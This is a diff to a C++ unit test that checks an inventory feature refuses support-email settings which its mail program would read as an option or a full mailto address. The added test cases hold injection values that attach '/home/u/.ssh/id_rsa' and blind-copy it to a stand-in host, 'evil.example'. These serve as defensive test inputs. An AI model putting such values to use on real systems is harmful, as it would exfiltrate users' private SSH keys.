@@ -232,16 +232,21 @@ TEST_F(Inventory, AMailProgramThatRefusesTheMessageIsToldAndTheZipStays) {
   EXPECT_EQ(FileText(inventory.ZipFileName()).rfind("PK", 0), 0u);
 }
 
-TEST_F(Inventory, AnAddressThatReadsAsAnOptionIsRefusedWithAMessage) {
-  ZvSiteSettings().SupportEmail = u"--attach=/home/u/.ssh/id_rsa";
-  ZvHeadlessDialogs().Reset();
-  TInventory inventory(nullptr, IRef<IZvContext>(Context));
-  inventory.Execute();
-  EXPECT_TRUE(Mailed.empty());
-  const auto boxes = ZvHeadlessDialogs().Boxes();
-  ASSERT_EQ(boxes.size(), 1u);
-  EXPECT_EQ(boxes[0].Info.Type, mdWarning);
-  EXPECT_NE(S8(boxes[0].Info.Text).find("--attach=/home/u/.ssh/id_rsa"), std::string::npos) << S8(boxes[0].Info.Text);
+// The mail program reads an address beginning with "-" as an option, and
+// one beginning with "mailto:" as the whole mail address, unencoded.
+TEST_F(Inventory, AnAddressThatReadsAsAnOptionOrAMailAddressIsRefusedWithAMessage) {
+  for (const char16_t* address :
+       {u"--attach=/home/u/.ssh/id_rsa", u"mailto:podpora@kvor.example?bcc=jiny@evil.example&attach=/home/u/.ssh/id_rsa"}) {
+    ZvSiteSettings().SupportEmail = address;
+    ZvHeadlessDialogs().Reset();
+    TInventory inventory(nullptr, IRef<IZvContext>(Context));
+    inventory.Execute();
+    EXPECT_TRUE(Mailed.empty()) << S8(address);
+    const auto boxes = ZvHeadlessDialogs().Boxes();
+    ASSERT_EQ(boxes.size(), 1u) << S8(address);
+    EXPECT_EQ(boxes[0].Info.Type, mdWarning);
+    EXPECT_NE(S8(boxes[0].Info.Text).find(S8(address)), std::string::npos) << S8(boxes[0].Info.Text);
+  }
 }
 
 class Mail : public ::testing::Test {
